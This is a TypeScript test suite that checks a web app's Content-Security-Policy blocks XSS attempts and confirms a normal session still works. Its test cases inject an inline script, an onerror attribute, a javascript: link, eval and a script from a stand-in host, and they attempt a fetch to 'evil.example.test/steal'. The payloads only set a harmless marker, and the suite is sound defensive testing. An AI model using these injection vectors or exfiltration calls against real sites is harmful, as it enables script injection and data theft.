import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { expectUsable, openFaultSession, unexpectedViolations, type FaultSession } from './faults-harness.ts';

// The production page runs under its Content-Security-Policy: what the app does is allowed, what an injection
// would need is not.

let s: FaultSession;
beforeAll(async () => {
  s = await openFaultSession();
});
afterAll(() => s?.close());

const policy = () =>
  s.page.evaluate(
    () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
  );

describe('the policy of the production page', () => {
  test('comes first in the served head, before any script, style or link', async () => {
    const html = await fetch(s.session.app.url + '/').then((r) => r.text());
    const at = html.indexOf('<meta http-equiv="Content-Security-Policy"');
    expect(at).toBeGreaterThan(html.indexOf('<meta charset'));
    for (const tag of ['<script', '<style', '<link']) {
      if (html.includes(tag)) expect(html.indexOf(tag)).toBeGreaterThan(at);
    }
    // the app's own scripts, the page's one inline script by its hash, and the analytics tag script by its path
    expect(await policy()).toMatch(
      /script-src 'self' 'sha256-[A-Za-z0-9+/]+=*' https:\/\/www\.googletagmanager\.com\/gtag\/js;/,
    );
  });

  test('a normal session breaks nothing: dashboard, station, about page, search', async () => {
    await expectUsable(s.page);
    await s.page.goBack();
    await s.page.getByRole('button', { name: 'About' }).first().click();
    await s.page.getByRole('region', { name: 'About page' }).waitFor();
    await s.page.goBack();
    await s.page.getByRole('button', { name: 'Search' }).first().click();
    await s.page.keyboard.type('rock');
    await s.page.waitForTimeout(500);
    expect(unexpectedViolations(await s.violations())).toEqual([]);
    expect(s.pageErrors).toEqual([]);
  });

  test.each([
    [
      'an inline script',
      () => {
        const el = document.createElement('script');
        el.textContent = 'window.injected = 1';
        document.body.append(el);
      },
    ],
    [
      'an event attribute',
      () => {
        const img = document.createElement('img');
        img.setAttribute('onerror', 'window.injected = 1');
        img.src = 'data:,';
        document.body.append(img);
      },
    ],
    [
      'a javascript: link',
      () => {
        const a = document.createElement('a');
        a.href = 'javascript:window.injected = 1';
        document.body.append(a);
        a.click();
      },
    ],
    [
      'eval',
      () => {
        try {
          (0, eval)('window.injected = 1');
        } catch {
          /* refused */
        }
      },
    ],
    [
      'a script from another host',
      () => {
        const el = document.createElement('script');
        el.src = 'https://evil.example.test/x.js';
        document.body.append(el);
      },
    ],
  ])('%s does not run', async (_, inject) => {
    s.session.world.use((_req, res, url) => {
      if (url.hostname !== 'evil.example.test') return false;
      res.writeHead(200, { 'content-type': 'text/javascript' }).end('window.injected = 1');
      return true;
    });
    await s.page.evaluate(() => delete (window as unknown as { injected?: number }).injected);
    const before = (await s.violations()).length;
    // Run as the page's own code would, not through the test tool's privileged evaluation.
    await s.page.evaluate(`setTimeout(${inject.toString()}, 0)`);
    // The policy's refusal is the signal that the attempt is over.
    await expect.poll(async () => (await s.violations()).length).toBeGreaterThan(before);
    expect(await s.page.evaluate(() => (window as unknown as { injected?: number }).injected ?? 0)).toBe(0);
  });

  test('fetching a host the policy does not name is refused', async () => {
    const outcome = await s.page.evaluate(`new Promise((ok) => setTimeout(() =>
      fetch('https://evil.example.test/steal').then(() => ok('sent'), () => ok('refused')), 0))`);
    expect(outcome).toBe('refused');
  });
});
